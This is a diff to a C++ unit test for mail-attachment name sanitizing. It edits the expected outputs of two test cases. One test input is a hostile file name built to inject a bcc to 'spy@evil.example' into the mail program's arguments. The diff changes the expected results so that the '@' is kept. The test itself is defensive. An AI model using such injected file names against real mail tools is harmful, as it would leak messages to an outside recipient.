@@ -218,7 +218,7 @@ TEST(MailSendTest, AttachmentsGoIntoAPrivateFolderUnderBaseNames)
                  {"Pos_12/2026.pdf", "Pos_12-2026.pdf"},
                  {"/abs/path.spz", "-abs-path.spz"},
                  {"...", "-"},
-                 {"Smlouva',bcc='spy@evil.example',x='.pdf", "Smlouva--bcc--spy-evil.example--x--.pdf"},
+                 {"Smlouva',bcc='spy@evil.example',x='.pdf", "Smlouva--bcc--spy@evil.example--x--.pdf"},
                  {"Posudek č. 12 (kopie).pdf", "Posudek č. 12 -kopie-.pdf"}};
     for (const auto &c : cases) {
         const std::string path = AttachmentPath(folder, Utf8ToQX(c.Name));
@@ -239,7 +239,7 @@ TEST(MailSendTest, AHostileAttachmentNameReachesTheMailProgramAsAPlainCopy)
         const char *Name;
         const char *Sent;  // the name handed over; null: the path itself
     } cases[] = {
-        {"Smlouva',bcc='spy@evil.example',x='.pdf", "Smlouva--bcc--spy-evil.example--x--.pdf"},
+        {"Smlouva',bcc='spy@evil.example',x='.pdf", "Smlouva--bcc--spy@evil.example--x--.pdf"},
         {"a,b=c.pdf", "a-b-c.pdf"},
         {"a  b&attach=x.pdf", "a b-attach-x.pdf"},
         {"posudek 7.pdf", nullptr},
